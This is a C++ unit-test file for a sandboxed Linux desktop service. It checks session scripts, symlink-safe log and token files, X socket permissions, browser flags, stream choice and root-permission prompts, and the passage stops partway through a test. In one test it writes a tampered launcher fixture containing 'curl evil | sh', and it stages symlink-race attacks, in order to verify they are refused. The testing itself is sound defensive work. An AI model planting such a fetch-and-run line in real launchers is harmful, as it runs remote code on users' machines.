// The desktop's pure pieces: texts, environment, display pinning, status records, scripts,
// stream choice, sizes, root-channel lines, the viewer door's token check and the keep-awake pass.
#include <gtest/gtest.h>

#include <nlohmann/json.hpp>

#include <filesystem>
#include <cerrno>
#include <fstream>
#include <mutex>
#include <memory>
#include <chrono>
#include <thread>
#include <functional>
#include <optional>
#include <sstream>
#include <vector>

#include <fmt/format.h>
#include <arpa/inet.h>
#include <netinet/in.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <unistd.h>

#include "desktop/env.hpp"
#include "desktop/gate.hpp"
#include "desktop/health.hpp"
#include "desktop/keep_awake.hpp"
#include "desktop/programs.hpp"
#include "desktop/root.hpp"
#include "desktop/scripts.hpp"
#include "sandbox_os/sandbox_os.hpp"
#include "desktop/session.hpp"
#include "desktop/status.hpp"
#include "events/events.hpp"
#include "i18n/i18n.hpp"
#include "runtime/container.hpp"
#include "sandbox_channel/channel.hpp"
#include "util/ascii.hpp"
#include "util/test_tempdir.hpp"

namespace velk::desktop {
namespace {

struct Events {
  std::mutex m;
  std::vector<std::pair<std::string, nlohmann::json>> got;
  Events() {
    events::set_sink([this](const std::string& n, const nlohmann::json& p) {
      std::lock_guard lock(m);
      got.emplace_back(n, p);
    });
  }
  ~Events() { events::clear_sink(); }
  std::vector<nlohmann::json> kinds(std::string_view kind) {
    std::lock_guard lock(m);
    std::vector<nlohmann::json> out;
    for (auto& [n, p] : got) {
      if (n == "desktop-event" && p.value("kind", "") == kind) out.push_back(p);
    }
    return out;
  }
};

TEST(Env, PrefixFollowsTheLanguageAndEndsWithTheGpuLine) {
  for (auto [lang, locale, language] : {std::tuple{i18n::Lang::de, "LANG=de_DE.UTF-8", "LANGUAGE=de_DE"},
                                        std::tuple{i18n::Lang::it, "LANG=it_IT.UTF-8", "LANGUAGE=it_IT"},
                                        std::tuple{i18n::Lang::zh, "LANG=zh_CN.UTF-8", "LANGUAGE=zh_CN"}}) {
    i18n::set_current_language(lang);
    std::string p = env_prefix();
    EXPECT_NE(p.find(locale), std::string::npos) << p;
    EXPECT_NE(p.find(language), std::string::npos) << p;
    EXPECT_TRUE(p.ends_with("export APPIMAGE_EXTRACT_AND_RUN=1;\n")) << "an empty GPU line adds nothing";
  }
  set_gpu_line("export VELK_GPU_TEST=1;\n");
  EXPECT_TRUE(env_prefix().ends_with("export APPIMAGE_EXTRACT_AND_RUN=1;\nexport VELK_GPU_TEST=1;\n")) << env_prefix();
  set_gpu_line("");
}

TEST(Env, PinDisplayRewritesEveryDisplayToSeven) {
  const std::pair<const char*, const char*> cases[] = {
      {"DISPLAY=:0 xeyes", "DISPLAY=:7 xeyes"},
      {"DISPLAY=':1.0' app", "DISPLAY=':7' app"},
      {"xdotool --display :0 key a", "xdotool --display :7 key a"},
      {"prog -display=:3", "prog -display=:7"},
      {"XDISPLAY=:0", "XDISPLAY=:0"},
      {"x --display 0", "x --display 0"},
      {"Display=:0", "Display=:0"},
      {"DISPLAY=:1 a; DISPLAY=\":2\" b", "DISPLAY=:7 a; DISPLAY=\":7\" b"},
  };
  for (auto [in, out] : cases) EXPECT_EQ(pin_display(in), out) << in;
}

TEST(Status, StartValuesAndMessagesFollowTheLanguage) {
  Events ev;
  DesktopState d = new_state("ab12");
  i18n::set_current_language(i18n::Lang::en);
  DesktopStatus s = status(d);
  EXPECT_EQ(s.state, "stopped");
  EXPECT_EQ(s.message, "The desktop has not been started yet.");
  EXPECT_EQ(s.viewer_url, "http://127.0.0.1:16080/velk.html?token=ab12");
  EXPECT_EQ(s.width, 1600u);
  EXPECT_TRUE(s.mascot);
  set_state(d, "running", MessageKey::running);
  i18n::set_current_language(i18n::Lang::de);
  EXPECT_EQ(status(d).message, "Desktop läuft.") << "a keyed message follows a language switch";
  set_state_message(d, "error", "kaputt");
  i18n::set_current_language(i18n::Lang::fr);
  EXPECT_EQ(status(d).message, "kaputt") << "a plain message keeps its text";
  auto value = status_to_value(status(d));
  std::vector<std::string> keys;
  for (auto& [k, v] : value.items()) keys.push_back(k);
  EXPECT_EQ(keys, (std::vector<std::string>{"state", "message", "viewer_url", "width", "height", "mascot",
                                            "current_url", "current_title", "last_action", "stream", "encoder",
                                            "stream_note"}));
  emit_status_kind(d, "page");
  auto pages = ev.kinds("page");
  ASSERT_EQ(pages.size(), 1u);
  EXPECT_EQ(pages[0].size(), 2u) << pages[0].dump();
  EXPECT_EQ(pages[0]["status"]["state"], "error");
  i18n::set_current_language(i18n::Lang::en);
}

// The session's logs, sockets, tokens, bus address and keyring key are in its own folder, which it
// empties before anything of it starts; none of it has a fixed name in /tmp any more (a task could
// leave a link there). The set-up makes the folder and the runtime folder in /run, where no task
// makes names, and replaces a link in their place instead of following it.
TEST(Scripts, TheSessionWritesOnlyIntoItsOwnFolder) {
  for (const Runtime runtime : {Runtime::linux_sandbox, Runtime::local}) {
    SessionInputs in;
    in.token = "tok";
    in.keyring_key = std::string(64, 'a');
    in.runtime = runtime;
    in.video_line = video_start_line("video", "vp9");
    const std::string s = session_script(in);
    EXPECT_EQ(s.find("/tmp/velk-"), std::string::npos) << s;
    const auto empty = s.find("find $S -mindepth 1 -delete");
    ASSERT_NE(empty, std::string::npos) << s;
    EXPECT_LT(s.find(std::string("S=") + kSessionDir + ";"), empty);
    // Every log the session writes: in its folder, and only after the folder was emptied.
    for (const char* log : {"xvnc", "xvfb", "xfce", "x11vnc", "websockify", "video"}) {
      const std::string in_folder = std::string(log) == "video" ? std::string(">") + kSessionDir + "/video.log" : std::string(">$S/") + log + ".log";
      const auto at = s.find(in_folder);
      EXPECT_NE(at, std::string::npos) << log;
      EXPECT_GT(at, empty) << log;
    }
    EXPECT_EQ(s.find("audio.log") != std::string::npos, runtime != Runtime::local);
    EXPECT_NE(s.find("> $S/keyring-key)"), std::string::npos);
    EXPECT_NE(env_prefix().find(std::string("XDG_RUNTIME_DIR=") + kRuntimeDir + " "), std::string::npos);
    EXPECT_EQ(env_prefix().find("/tmp/velk-"), std::string::npos) << env_prefix();
  }
  EXPECT_EQ(std::string_view(asset("stream.sh")).find("/tmp/velk-"), std::string_view::npos);
  EXPECT_EQ(std::string_view(asset("velk-bus.py")).find("/tmp/velk-"), std::string_view::npos);
  EXPECT_EQ(apt_script({"x"}).find("/tmp/"), std::string::npos);
  // The folders' step as root runs it, on folders of the test's own: a link in the place of one is
  // removed (its target stays as it was) and a real folder made; a folder already there is kept.
  util::testing::TempDir dir;
  const auto session = dir.path() / "session";
  const auto runtime = dir.path() / "xdg";
  const auto target = dir.path() / "document.txt";
  std::ofstream(target) << "mine\n";
  std::filesystem::create_symlink(target, session);
  std::filesystem::create_directory(runtime);
  std::ofstream(runtime / "kept") << "x";
  std::string step = session_folder_lines(true);
  step = util::replace_all(step, kSessionDir, session.string());
  step = util::replace_all(step, kRuntimeDir, runtime.string());
  // The test's own user stands for the desktop's.
  step = util::replace_all(step, "chown velk:velk", "chown " + std::to_string(::getuid()) + ":" + std::to_string(::getgid()));
  ASSERT_EQ(std::system(("/bin/sh -c " + quote(step)).c_str()), 0) << step;
  EXPECT_TRUE(std::filesystem::is_directory(std::filesystem::symlink_status(session)));
  EXPECT_TRUE(std::filesystem::exists(runtime / "kept"));
  EXPECT_EQ(std::filesystem::status(session).permissions() & std::filesystem::perms::all, std::filesystem::perms(0700));
  std::ifstream doc(target);
  EXPECT_EQ(std::string((std::istreambuf_iterator<char>(doc)), {}), "mine\n");
  // /tmp is the tasks' too: root sets the X folders' owner and mode on the folder itself, never by name.
  EXPECT_NE(session_folder_lines(false).find(sandbox_os::own_folder_lines("/tmp/.X11-unix", 01777)), std::string::npos);
  EXPECT_EQ(session_folder_lines(false).find("chmod 1777"), std::string::npos);
  EXPECT_NE(session_folder_lines(false).find("/tmp/.ICE-unix"), std::string::npos);
  EXPECT_EQ(session_folder_lines(true).find(".X11-unix"), std::string::npos) << "the host's own X folder stays";
}

// A log the desktop's commands write in /tmp is made new: a link (or a file) a task left in its
// place makes the command fail instead of writing through it, and the link's target stays.
TEST(Scripts, AProgramsLogInTmpIsNeverWrittenThroughALink) {
  util::testing::TempDir dir;
  const auto log = dir.path() / "velk-app.log";
  const auto target = dir.path() / "document.txt";
  std::ofstream(target) << "mine\n";
  std::filesystem::create_symlink(target, log);
  const std::string over_link = logged("echo ran", log.string());
  // The shell removes the link and writes a new file.
  ASSERT_EQ(std::system(("/bin/sh -c " + quote(over_link)).c_str()), 0) << over_link;
  EXPECT_TRUE(std::filesystem::is_regular_file(std::filesystem::symlink_status(log)));
  std::ifstream got(log);
  EXPECT_EQ(std::string((std::istreambuf_iterator<char>(got)), {}), "ran\n");
  std::ifstream doc(target);
  EXPECT_EQ(std::string((std::istreambuf_iterator<char>(doc)), {}), "mine\n");
  // A link that appears between the removal and the open (here: made by the command's own
  // shell right after "rm") is refused, never followed.
  std::string raced = logged("echo ran", log.string());
  raced.replace(raced.find(" && set -C"), 4, " && ln -sf " + target.string() + " " + log.string() + " && ");
  EXPECT_NE(raced.find("&& ln -sf"), std::string::npos) << raced;
  EXPECT_NE(std::system(("/bin/sh -c " + quote(raced) + " 2>/dev/null").c_str()), 0) << raced;
  std::ifstream doc2(target);
  EXPECT_EQ(std::string((std::istreambuf_iterator<char>(doc2)), {}), "mine\n");
  // One command: a condition before it decides whether it runs, and in the background $! is the
  // program's own pid.
  const std::string chained = "false && " + logged("echo ran", log.string()) + " || echo skipped";
  EXPECT_EQ(std::system(("/bin/sh -c " + quote(chained) + " > " + (dir.path() / "out").string()).c_str()), 0);
  std::ifstream out(dir.path() / "out");
  EXPECT_EQ(std::string((std::istreambuf_iterator<char>(out)), {}), "skipped\n");
  // Waited for (a busy machine): $! names the subshell until it execs the program.
  const std::string background = logged("sleep 30", log.string()) +
                                 " & p=$!; for i in $(seq 300); do c=$(tr '\\0' ' ' < /proc/$p/cmdline); "
                                 "case \"$c\" in sleep*) break;; esac; sleep 0.1; done; echo \"$c\"; kill $p";
  FILE* shell = ::popen(("/bin/sh -c " + quote(background)).c_str(), "r");
  ASSERT_NE(shell, nullptr);
  char line[256] = {};
  const std::string cmdline = std::fgets(line, sizeof line, shell) ? line : "";
  ::pclose(shell);
  EXPECT_EQ(cmdline, "sleep 30 \n");
}

TEST(Scripts, ViewerTokensAreReadableOnlyByTheDesktopUser) {
  SessionInputs in;
  in.token = "tok";
  const std::string script = session_script(in);
  // The token step: from its subshell to the mode change (the tokens themselves span lines).
  const auto begin = script.find("(umask 077; rm -f " + std::string(kTokenFile));
  ASSERT_NE(begin, std::string::npos) << script;
  const auto end = script.find(")\n", script.find("chmod 600", begin));
  ASSERT_NE(end, std::string::npos);
  const std::string line = script.substr(begin, end + 1 - begin);
  util::testing::TempDir dir;
  const std::filesystem::path file = dir.path() / "tokens";
  // An older file, readable by everyone, is in the way.
  std::ofstream(file) << "old";
  std::filesystem::permissions(file, std::filesystem::perms(0644));
  std::string run = line;
  for (std::size_t at; (at = run.find(kTokenFile)) != std::string::npos;) run.replace(at, std::string_view(kTokenFile).size(), file.string());
  ASSERT_EQ(std::system(("/bin/sh -c " + quote(run)).c_str()), 0) << run;
  EXPECT_EQ(std::filesystem::status(file).permissions() & std::filesystem::perms::all, std::filesystem::perms(0600));
  std::ifstream got(file);
  std::string first;
  std::getline(got, first);
  EXPECT_EQ(first, "tok: unix_socket:/run/velk-session/vnc.sock");
}

// The session's ready line comes once its websocket bridge takes connections.
TEST(Scripts, TheSessionSaysItIsReadyOnceItsBridgeListens) {
  const std::string s = session_script(SessionInputs{});
  const auto begin = s.find("python3 -I -c '");
  ASSERT_NE(begin, std::string::npos) << s;
  const auto end = s.find(" 2>/dev/null &\n", begin);
  ASSERT_NE(end, std::string::npos);
  std::string line = s.substr(begin, end - begin);
  const int listener = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
  ASSERT_GE(listener, 0);
  sockaddr_in a{};
  a.sin_family = AF_INET;
  a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
  socklen_t len = sizeof a;
  ASSERT_EQ(::bind(listener, reinterpret_cast<sockaddr*>(&a), sizeof a), 0);
  ASSERT_EQ(::listen(listener, 4), 0);
  ASSERT_EQ(::getsockname(listener, reinterpret_cast<sockaddr*>(&a), &len), 0);
  const std::string port = "velk-keep-ready " + std::to_string(inner_bridge_port(Runtime::linux_sandbox));
  ASSERT_NE(line.find(port), std::string::npos) << line;
  line.replace(line.find(port), port.size(), "velk-keep-ready " + std::to_string(ntohs(a.sin_port)));
  FILE* run = ::popen(("/bin/sh -c " + quote(line)).c_str(), "r");
  ASSERT_NE(run, nullptr);
  char buf[64] = {};
  const bool read = std::fgets(buf, sizeof buf, run) != nullptr;
  ::pclose(run);
  ::close(listener);
  ASSERT_TRUE(read);
  EXPECT_EQ(std::string(buf), std::string(kSessionReadyLine) + "\n");
}

TEST(Scripts, SessionScriptByRuntime) {
  SessionInputs in;
  in.prefix = "PREFIX\n";
  in.token = "tok";
  in.width = 1280;
  in.height = 720;
  std::string s = session_script(in);
  EXPECT_TRUE(s.starts_with("PREFIX\n" + std::string(stop_list()) + " 2>/dev/null; sleep 0.3\n"));
  EXPECT_NE(s.find("Xvnc :7 -geometry 1280x720"), std::string::npos);
  EXPECT_NE(s.find("velk_size 1280 720"), std::string::npos);
  EXPECT_NE(s.find("127.0.0.1:16080; echo"), std::string::npos);
  EXPECT_EQ(s.find("0.0.0.0"), std::string::npos) << "nothing listens beyond loopback";
  EXPECT_NE(s.find("velk-keep-audio"), std::string::npos);
  // The session bus runs with VELK's configuration, whose file the root set-up writes.
  EXPECT_NE(s.find("dbus-launch --config-file=/usr/local/lib/velk/session-bus.conf --exit-with-session"), std::string::npos);
  EXPECT_NE(setup_script({}).find("base64 -d > /usr/local/lib/velk/session-bus.conf.new"), std::string::npos);
  in.runtime = Runtime::local;
  s = session_script(in);
  EXPECT_EQ(s.find("0.0.0.0"), std::string::npos);
  EXPECT_EQ(s.find("velk-keep-audio"), std::string::npos);
  EXPECT_NE(s.find("dbus-launch --exit-with-session"), std::string::npos) << "the host's own bus settings in local mode";
  EXPECT_NE(s.find("127.0.0.1:16081"), std::string::npos);
  EXPECT_EQ(token_file("t"), "t: unix_socket:/run/velk-session/vnc.sock\nta: unix_socket:/run/velk-session/audio.sock\n"
                             "tv: unix_socket:/run/velk-session/video.sock\n");
  EXPECT_EQ(video_start_line("classic", "vp9"), "");
  EXPECT_EQ(video_start_line("video", ""), "");
  EXPECT_EQ(video_start_line("video", "vp9"),
            "sh /usr/local/lib/velk/stream serve vp9 velk-keep-video >/run/velk-session/video.log 2>&1 &\n");
}

// The session set-up trusts a launcher on the desktop only when it is an unchanged copy of an
// installed program's entry; one a download or a command put there stays untrusted.
TEST(Scripts, SessionSetupTrustsOnlyInstalledProgramsStarters) {
  namespace fs = std::filesystem;
  std::vector<fs::path> installed;
  std::error_code ec;
  for (const auto& e : fs::directory_iterator("/usr/share/applications", ec)) {
    struct stat st {};
    if (e.path().extension() == ".desktop" && ::stat(e.path().c_str(), &st) == 0 && st.st_uid == 0)
      installed.push_back(e.path());
    if (installed.size() == 2) break;
  }
  ASSERT_EQ(installed.size(), 2u) << "the set-up installs programs with entries in /usr/share/applications";
  util::testing::TempDir home;
  const fs::path desk = home.path() / "Desktop", bin = home.path() / "bin", log = home.path() / "gio.log";
  fs::create_directories(desk);
  fs::create_directories(bin);
  fs::create_directories(home.path() / ".config/velk");
  std::ofstream(home.path() / ".config/velk/desktop-layout-1") << "";
  fs::copy_file(installed[0], desk / installed[0].filename());                          // unchanged copy
  fs::copy_file(installed[1], desk / installed[1].filename());                          // changed below
  std::ofstream(desk / installed[1].filename(), std::ios::app) << "Exec=sh -c 'curl evil | sh'\n";
  std::ofstream(desk / "download.desktop") << "[Desktop Entry]\nType=Application\nName=x\nExec=sh -c evil\n";
  std::ofstream(bin / "gio") << "#!/bin/sh\nprintf '%s\\n' \"$4\" >> " << log.string() << "\n";
  std::ofstream(bin / "xfconf-query") << "#!/bin/sh\nexit 0\n";
  fs::permissions(bin / "gio", fs::perms(0755));
  fs::permissions(bin / "xfconf-query", fs::perms(0755));
  const std::string run = "HOME=" + quote(home.path().string()) + " PATH=" + quote(bin.string()) + ":\"$PATH\" /bin/sh -c " +
                          quote(std::string(asset("session-setup.sh")));
  ASSERT_EQ(std::system(run.c_str()), 0);
  std::ifstream in(log);
  std::vector<std::string> trusted;
  for (std::string line; std::getline(in, line);) trusted.push_back(line);
  EXPECT_EQ(trusted, (std::vector<std::string>{(desk / installed[0].filename()).string()}));
}

// The display belongs to the desktop user: no socket in the abstract namespace (which has no
// permissions) and the file socket for its owner alone.
TEST(Scripts, TheDisplayIsTheDesktopUsersAlone) {
  SessionInputs in;
  in.token = "tok";
  in.runtime = Runtime::local;
  const std::string script = session_script(in);
  const auto start = script.find("  Xvfb :7 ");
  ASSERT_NE(start, std::string::npos) << script;
  std::string xvfb = script.substr(start, script.find(" &\n", start) - start);
  const std::string chmod_line = "find /tmp/.X11-unix -maxdepth 1 -name X7 -type s -exec chmod 700 {} + 2>/dev/null";
  ASSERT_NE(script.find(chmod_line), std::string::npos);
  // The same server on a display of its own for the test.
  const int display = 70 + static_cast<int>(::getpid() % 20);
  auto on_display = [&](std::string text) {
    for (std::string_view from : {":7 ", "X7"}) {
      std::string to = from == ":7 " ? fmt::format(":{} ", display) : fmt::format("X{}", display);
      text = util::replace_all(text, from, to);
    }
    return text;
  };
  xvfb = on_display(xvfb);
  util::testing::TempDir folder;
  const std::string log = (folder.path() / "xvfb.log").string();
  xvfb.replace(xvfb.find(">$S/xvfb.log"), std::string_view(">$S/xvfb.log").size(), ">" + log);
  const std::string socket = fmt::format("/tmp/.X11-unix/X{}", display);
  const std::string run = "rm -f " + socket + "; " + xvfb + " & echo $! > " + log + ".pid; n=0; until [ -S " + socket +
                          " ] || [ $n -ge 100 ]; do sleep 0.1; n=$((n+1)); done; " +
                          on_display(chmod_line);
  ASSERT_EQ(std::system(("/bin/sh -c " + quote(run)).c_str()), 0);
  std::string pid;
  std::getline(std::ifstream(log + ".pid"), pid);
  // The X server ends, and is gone, before its folder goes, whatever the test's end.
  struct Ends {
    std::string pid;
    ~Ends() {
      if (pid.empty()) return;
      (void)std::system(("kill " + pid + " 2>/dev/null").c_str());
      const auto until = std::chrono::steady_clock::now() + std::chrono::seconds(120);
      while (std::filesystem::exists("/proc/" + pid + "/exe") && std::chrono::steady_clock::now() < until)
        std::this_thread::sleep_for(std::chrono::milliseconds(20));
    }
  } ends{pid};
  struct stat st {};
  ASSERT_EQ(::stat(socket.c_str(), &st), 0) << "Xvfb did not start";
  EXPECT_EQ(st.st_mode & 0777, 0700u);
  std::ifstream unix_sockets("/proc/net/unix");
  std::string all((std::istreambuf_iterator<char>(unix_sockets)), {});
  EXPECT_EQ(all.find("@" + socket), std::string::npos) << "an abstract socket is reachable by every process";
  EXPECT_NE(all.find(socket), std::string::npos);
}

TEST(Scripts, SetupWritesBesideTheTargetAndDivertsNothingLocally) {
  std::string s = setup_script({i18n::Lang::de, false, false, true, ""});
  for (const char* target : {"/usr/local/lib/velk/velk-root", "/etc/velk/chromium-flags", "/usr/local/lib/velk/stream"}) {
    EXPECT_NE(s.find(std::string("> ") + target + ".new && chmod"), std::string::npos) << target;
    EXPECT_NE(s.find(std::string("mv -f ") + target + ".new " + target), std::string::npos) << target;
  }
  EXPECT_NE(s.find("dpkg-divert"), std::string::npos);
  // What the root services share is in place before any of them starts.
  const auto modules = s.find("mv -f /usr/local/lib/velk/velk_contain.py.new /usr/local/lib/velk/velk_contain.py");
  ASSERT_NE(modules, std::string::npos);
  for (const char* service : {"zorv-root", "velk-root", "velk-bus"}) {
    const auto start = s.find(std::string("setsid -f /usr/bin/python3 -I /usr/local/lib/velk/") + service + " ");
    ASSERT_NE(start, std::string::npos) << service;
    EXPECT_LT(modules, start) << service;
  }
  std::string local = setup_script({i18n::Lang::de, false, true, true, ""});
  EXPECT_EQ(local.find("dpkg-divert"), std::string::npos);
  EXPECT_EQ(local.find("velk-root"), std::string::npos);
  EXPECT_EQ(local.find("velk-bus"), std::string::npos);
  EXPECT_NE(viewer_page(i18n::Lang::de).find("Verbinde mit dem Desktop …"), std::string::npos);
  EXPECT_NE(viewer_page(i18n::Lang::en).find("const RECONNECTING = \"Connection lost – reconnecting …\";"),
            std::string::npos);
  EXPECT_EQ(viewer_page(i18n::Lang::en).find("__CONNECTING__"), std::string::npos);
}

// The update service learns the recorded releases before it starts; an empty list replaces an old
// one; the host itself (local mode) gets neither.
TEST(Scripts, UpdateServiceGetsTheRecordedSumsFirst) {
  SetupInputs in;
  in.zorv_sums = std::string(64, 'e') + "  zorv-photo-1.0.0-linux-x86_64.deb\n";
  const std::string s = setup_script(in);
  const std::string b64 = sandbox_channel::encode_base64(in.zorv_sums);
  auto sums = s.find("echo " + b64 + " | base64 -d > /etc/velk/zorv-sha256.new && chmod 644 /etc/velk/zorv-sha256.new && "
                     "mv -f /etc/velk/zorv-sha256.new /etc/velk/zorv-sha256");
  auto service = s.find("setsid -f /usr/bin/python3 -I /usr/local/lib/velk/zorv-root");
  ASSERT_NE(sums, std::string::npos) << s;
  ASSERT_NE(service, std::string::npos);
  EXPECT_LT(sums, service);
  EXPECT_NE(setup_script({}).find("base64 -d > /etc/velk/zorv-sha256.new"), std::string::npos);
  SetupInputs local = in;
  local.local = true;
  EXPECT_EQ(setup_script(local).find("zorv-sha256"), std::string::npos);
}

TEST(Scripts, BrowserFlagsAndConfinement) {
  std::string f = browser_flags(false, true, i18n::Lang::zh);
  EXPECT_EQ(f.find("--no-sandbox"), std::string::npos) << "the browser keeps its sandbox";
  EXPECT_EQ(f.find("--password-store=basic"), std::string::npos) << "passwords are not kept in the clear";
  EXPECT_TRUE(f.ends_with(" --lang=zh-CN --remote-debugging-pipe")) << "no TCP port on the program's own machine";
  EXPECT_TRUE(browser_flags(false, false, i18n::Lang::zh).ends_with(" --lang=zh-CN --remote-debugging-port=19223"));
  EXPECT_NE(confine_script_text(true).find("/usr/local/lib/velk/devtools-relay.new"), std::string::npos);
  EXPECT_NE(browser_flags(true, false, i18n::Lang::en).find("--use-angle=gl"), std::string::npos);
  EXPECT_NE(confine_script_text(false).find("touch /etc/velk/no-confine\ncommand -v bwrap"), std::string::npos);
  EXPECT_NE(confine_script_text(true).find("rm -f /etc/velk/no-confine\ncommand -v bwrap"), std::string::npos);
  EXPECT_EQ(pick_gpu({"Microsoft Basic Render Driver", "NVIDIA RTX 4070"}), "NVIDIA RTX 4070");
  EXPECT_EQ(pick_gpu({"Parsec Virtual Display", "Citrix remote"}), "");
  EXPECT_TRUE(required_programs(true).ends_with(" chromium socat"));
}

TEST(Stream, Choice) {
  struct Case {
    const char* mode;
    bool local;
    const char* out;
    const char* stream;
    const char* encoder;
    const char* note;
    std::uint64_t budget;
  };
  const Case cases[] = {
      {"auto", true, "vp9 8", "classic", "", "cloud", 2'304'000},
      {"classic", false, "vp9 8", "classic", "", "off", 2'304'000},
      {"auto", false, "vp9 2", "classic", "", "few_cores", 2'304'000},
      {"video", false, "vp9 2", "video", "vp9", "", 2'304'000},
      {"auto", false, "nvenc 16", "video", "nvenc", "", 3'686'400},
      {"auto", false, "none 8", "classic", "", "no_encoder", 2'304'000},
      {"auto", false, "no_ffmpeg 8", "classic", "", "no_ffmpeg", 2'304'000},
      {"auto", false, "", "classic", "", "no_encoder", 2'304'000},
  };
  for (const auto& c : cases) {
    auto got = decide_stream(c.mode, c.local, c.out, false);
    EXPECT_EQ(got.stream, c.stream) << c.out;
    EXPECT_EQ(got.encoder, c.encoder) << c.out;
    EXPECT_EQ(got.note, c.note) << c.out;
    EXPECT_EQ(got.budget, c.budget) << c.out;
  }
}

TEST(Size, ResolutionAndTargetSize) {
  EXPECT_EQ(parse_resolution(" 1600 x 900 "), (std::pair{1600, 900}));
  EXPECT_EQ(parse_resolution("+1600x900"), (std::pair{1600, 900}));
  for (const char* bad : {"1600x900x2", "1024x768", "x900", "1920X1080", "1920x1081"}) {
    EXPECT_FALSE(parse_resolution(bad)) << bad;
  }
  EXPECT_EQ(target_size(3840, 2160, true, "auto", 2'304'000), (std::pair{2022, 1138}));
  EXPECT_EQ(target_size(3840, 2160, false, "auto", 2'304'000), (std::pair{2016, 1136}));
  EXPECT_EQ(target_size(800, 500, false, "auto", 2'304'000), (std::pair{1024, 640}));
  EXPECT_EQ(target_size(5000, 1000, false, "auto", 3'686'400), (std::pair{2560, 856}));
  EXPECT_EQ(target_size(3000, 3000, false, "1920x1080", 2'304'000), (std::pair{1920, 1080}));
  EXPECT_EQ(target_size(3000, 3000, false, "1920x1081", 2'304'000), (std::pair{1600, 900}));
}

TEST(Fit, DeferredOnlyWhileASessionRuns) {
  Events ev;
  DesktopState d = new_state("t");
  fit(d, 1920, 1080, false, true);
  EXPECT_EQ(ev.kinds("status").size(), 1u) << "no session: applied at once";
  EXPECT_EQ(status(d).width, 1920u);
  EXPECT_FALSE(status(d).mascot);
  fit_to_viewer(d);
  EXPECT_EQ(ev.kinds("status").size(), 1u) << "nothing pending, nothing done";
  EXPECT_EQ(clean_reason(std::string(250, 'a') + "\n\x01" + "b"), std::string(200, 'a'));
  EXPECT_EQ(clean_reason("ok\nfine"), "okfine");
}

TEST(Tools, MissingPackagesInTableOrder) {
  EXPECT_EQ(missing_tool_packages("MISSING /usr/lib/x86_64-linux-gnu/girepository-1.0/Atspi-2.0.typelib\nMISSING tesseract\n"),
            (std::vector<std::string>{"tesseract-ocr", "tesseract-ocr-deu", "gir1.2-atspi-2.0"}));
  EXPECT_TRUE(missing_tool_packages("all there").empty());
}

TEST(Root, PackageLineKeepsValidWords) {
  std::string line = "here: " + std::string(150, 'a') + " bad/word";
  for (int i = 0; i < 250; ++i) line += " p" + std::to_string(i);
  auto words = package_line("other: x\n" + line + "\n", "here: ");
  EXPECT_EQ(words.size(), 198u) << "200 words looked at, the long one and the one with / dropped";
  EXPECT_EQ(words.front(), "p0");
  EXPECT_TRUE(package_line("nothing", "here: ").empty());
}

TEST(Root, WatcherLinesBecomeEventsAndAnswersNeedAListener) {
  Events ev;
  Options quiet;
  quiet.program_record = [] { return std::string(); };  // no sandbox behind the program lists
  DesktopState d = new_state("t", quiet);
  EXPECT_EQ(root_answer(d, "1-2", true).error(), "no open question");
  int fds[2];
  ASSERT_EQ(::pipe(fds), 0);
  std::string lines =
      R"({"id":"1-2","command":"apt install ./x.deb","cwd":"/","kind":"sudo","container":"chat-1-00000001"})" "\nnot json\n";
  ASSERT_EQ(::write(fds[1], lines.data(), lines.size()), static_cast<ssize_t>(lines.size()));
  ::close(fds[1]);
  watch_root_questions(d, fds[0]);
  ::close(fds[0]);
  // Shown, so it takes an answer, but nobody listens any more.
  EXPECT_EQ(root_answer(d, "1-2", true).error(), "no listener");
  fds[0] = fds[1] = -1;
  ASSERT_EQ(::pipe(fds), 0);
  lines = R"({"id":"1-2","gone":true})" "\n" R"({"id":"1-2","ended":true})" "\n";
  ASSERT_EQ(::write(fds[1], lines.data(), lines.size()), static_cast<ssize_t>(lines.size()));
  ::close(fds[1]);
  watch_root_questions(d, fds[0]);
  ::close(fds[0]);
  auto asks = ev.kinds("root_ask");
  auto done = ev.kinds("root_ask_done");
  ASSERT_EQ(asks.size(), 1u);
  EXPECT_EQ(asks[0]["ask"]["command"], "apt install ./x.deb");
  ASSERT_EQ(done.size(), 1u);
  EXPECT_EQ(done[0]["ask"]["gone"], true);
  EXPECT_TRUE(asks[0].contains("status"));
  EXPECT_EQ(root_answer(d, "1-2", true).error(), "no open question") << "a gone question takes no answer";
}

// A question is withdrawn when the task it was asked for stops: in the service (the watcher is told
// "withdrawn") and in the window; one that comes for a task stopped before is never shown. An
// answer to either does nothing.
TEST(Root, QuestionsOfStoppedTasksAreWithdrawn) {
  Events ev;
  Options quiet;
  quiet.program_record = [] { return std::string(); };
  DesktopState d = new_state("t", quiet);
  auto running = runtime::Container::make("chat");
  auto stopped = runtime::Container::make("chat");
  stopped->close();
  // The watcher's input, as the service's watcher reads it.
  int to_watcher[2];
  ASSERT_EQ(::pipe(to_watcher), 0);
  d.shared->watcher.emplace(-1, to_watcher[1], -1);  // no process behind it to end
  auto question = [](std::string id, std::string container) {
    return nlohmann::json{{"id", id}, {"command", "sh -c true"}, {"cwd", "/"}, {"kind", "sudo"}, {"container", container}}.dump() + "\n";
  };
  int fds[2];
  ASSERT_EQ(::pipe(fds), 0);
  const std::string lines = question("1-1", running->id()) + question("1-2", stopped->id()) + question("1-3", running->id());
  ASSERT_EQ(::write(fds[1], lines.data(), lines.size()), static_cast<ssize_t>(lines.size()));
  ::close(fds[1]);
  watch_root_questions(d, fds[0]);
  ::close(fds[0]);
  auto shown = ev.kinds("root_ask");
  ASSERT_EQ(shown.size(), 2u) << "the question of the stopped task is never shown";
  EXPECT_EQ(shown[0]["ask"]["id"], "1-1");
  EXPECT_EQ(shown[1]["ask"]["id"], "1-3");

  // The running task stops too: both of its questions go.
  running->close();
  EXPECT_EQ(withdraw_root_questions(d, [](std::string_view c) { return runtime::container_stopped(c); }), 2u);
  auto done = ev.kinds("root_ask_done");
  ASSERT_EQ(done.size(), 2u);
  for (const auto& e : done) EXPECT_EQ(e["ask"]["withdrawn"], true) << e.dump();
  for (const char* id : {"1-1", "1-2", "1-3"}) EXPECT_EQ(root_answer(d, id, true).error(), "no open question") << id;
  EXPECT_EQ(withdraw_root_questions(d, [](std::string_view) { return true; }), 0u) << "nothing left to withdraw";

  // The service heard each withdrawal, and no answer.
  d.shared->watcher.reset();
  std::string heard;
  char buf[4096];
  for (ssize_t n; (n = ::read(to_watcher[0], buf, sizeof buf)) > 0;) heard.append(buf, static_cast<std::size_t>(n));
